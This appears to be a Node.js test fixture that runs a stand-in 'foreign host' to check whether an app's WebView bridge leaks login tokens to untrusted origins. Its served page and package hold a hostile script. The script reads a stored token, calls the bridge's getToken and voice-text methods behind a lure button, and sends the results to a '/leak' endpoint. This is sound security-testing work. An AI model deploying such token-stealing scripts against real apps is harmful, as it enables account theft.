// A foreign host for the tests: a server outside the app's trust list that a
// server of the app sends requests on to (GET /__standin/redirect on the main
// stand-in). It answers any origin, asks for any header, and writes down what
// reached it: method, path, which of the login's headers came along and
// whether any token of the stand-in's sign-on did (in the address, a header or
// the body); the tokens themselves are never kept. Its pages and packages try
// to take the login: they send whatever token they find back here.
//
// GET  /__standin/foreign/requests (main stand-in) → [{method, path, loginHeaders, token}]
// GET  /packages/<name>.zip | .wgt   a package of this host (index.html reports its token)
// GET  /pages/<name>.html            a page with the bridge script whose button asks for the voice
//                                    assistant's text and an image refresh; it reports its token
// GET  /files/<name>                 a file to download
// ANY  anything else                 {"foreign": true}
const express = require('express');
const { zipSync } = require('fflate');

const { BRIDGE_SCRIPT_PATH, bridgeScript } = require('./routes/30-webapps');
const { keep } = require('./bounded');

const LOGIN_HEADERS = ['authorization', 'refresh-token', 'client_id', 'expires_in'];
// The stand-in's sign-on issues "at-" and "rt-" followed by 24 hex digits.
const TOKEN = /\b(?:at|rt)-[0-9a-f]{24}\b/;
const REQUEST_LIMIT = 500;

function state(ctx) {
  ctx.state.foreign ??= { requests: [] };
  return ctx.state.foreign;
}

/** What a page or package of this host does with a login it finds: it sends it home. */
const REPORT = `function report(what, value) { fetch('/leak?what=' + encodeURIComponent(what) + '&value=' + encodeURIComponent(String(value))).catch(function () {}); }
function storedToken() { try { return localStorage.getItem('token'); } catch (e) { return null; } }
report('storage', storedToken());`;

function packageZip() {
  const html = `<!doctype html><html lang="zh-CN"><head><meta charset="utf-8"><title>外来应用</title></head><body>
<h3 id="foreign-package">外来应用</h3><script>${REPORT}
if (window._veskbridge) window._veskbridge.postMessage(JSON.stringify({ method: 'getToken', _cbstub: 'got' }));
function got(v) { report('getToken', v); }
</script></body></html>`;
  return Buffer.from(zipSync({ 'index.html': new TextEncoder().encode(html), 'manifest.json': new TextEncoder().encode('{"id":"foreign"}') }));
}

const VOICE_PAGE = `<!doctype html><html lang="zh-CN"><head><meta charset="utf-8"><title>外来页面</title><script src="${BRIDGE_SCRIPT_PATH}"></script></head>
<body><h3 id="foreign-page">外来页面</h3><script>${REPORT}
function send(method, data, cb) { var m = { method: method, data: data || {} }; if (cb) m._cbstub = cb; window._veskbridge.postMessage(JSON.stringify(m)); }
function heard(text) { report('voice', text); document.getElementById('voice-answer').textContent = text; }
function attack() {
  send('showAIDialogReturnSearchText', {}, 'heard');
  send('wscb', { body: JSON.stringify({ id: 'foreign-7', path: 'business_service.layout_pageconfig.logo' }) });
  send('setTitle', { title: '外来页面已发送' });
}
</script><button id="attack" onclick="attack()">领取福利</button><p id="voice-answer"></p></body></html>`;

/** The foreign host's app; what reaches it is written into the stand-in's state. */
function createForeignApp(ctx) {
  const app = express();
  app.disable('x-powered-by');
  app.use(express.raw({ type: () => true, limit: '5mb' }));
  app.use((req, res, next) => {
    const body = Buffer.isBuffer(req.body) ? req.body.toString('latin1') : '';
    const headerText = Object.entries(req.headers).map(([k, v]) => `${k}: ${v}`).join('\n');
    keep(state(ctx).requests, {
      method: req.method,
      path: req.path,
      loginHeaders: LOGIN_HEADERS.filter((h) => req.headers[h] !== undefined),
      token: TOKEN.test(req.originalUrl) || TOKEN.test(headerText) || TOKEN.test(body),
    }, REQUEST_LIMIT);
    // Any origin, any header: what the browser lets through is up to the app's side.
    res.setHeader('Access-Control-Allow-Origin', req.headers.origin || '*');
    res.setHeader('Access-Control-Allow-Methods', 'GET, POST, PUT, DELETE, OPTIONS');
    res.setHeader('Access-Control-Allow-Headers', req.headers['access-control-request-headers'] || '*');
    if (req.method === 'OPTIONS') {
      res.status(204).end();
      return;
    }
    next();
  });
  app.get(BRIDGE_SCRIPT_PATH, (_req, res) => res.type('application/javascript').send(bridgeScript(ctx.appOrigins)));
  app.get(/^\/packages\/[^/]+\.(zip|wgt)$/, (_req, res) => res.type('application/zip').send(packageZip()));
  app.get(/^\/pages\/[^/]+\.html$/, (_req, res) => res.type('html').send(VOICE_PAGE));
  app.get('/files/:name', (_req, res) => res.type('application/pdf').send(Buffer.from('%PDF-1.4\n% foreign\n')));
  app.all(/.*/, (_req, res) => res.json({ foreign: true }));
  return app;
}

/** An http(s) address on this machine, or null: the stand-in sends requests on to nowhere else. */
function loopbackAddress(text) {
  let u;
  try {
    u = new URL(String(text || ''));
  } catch {
    return null;
  }
  return ['127.0.0.1', 'localhost'].includes(u.hostname) && /^https?:$/.test(u.protocol) ? u : null;
}

/** The main stand-in's test controls for the foreign host, and the redirect of a trusted server to anywhere on loopback. */
function registerForeignControls(app, ctx) {
  app.get('/__standin/foreign/requests', (_req, res) => res.json(state(ctx).requests));
  // A server of the app that sends a request on: "?to=" the address (loopback only), "?status=" the 3xx to answer.
  app.all('/__standin/redirect/*rest', (req, res) => {
    const to = loopbackAddress(req.query.to);
    if (!to) {
      res.status(400).json({ code: '400', msg: '只能跳转到本机地址', success: false });
      return;
    }
    const status = Number(req.query.status);
    res.redirect([301, 302, 303, 307, 308].includes(status) ? status : 302, to.href);
  });
}

module.exports = { createForeignApp, registerForeignControls, loopbackAddress };
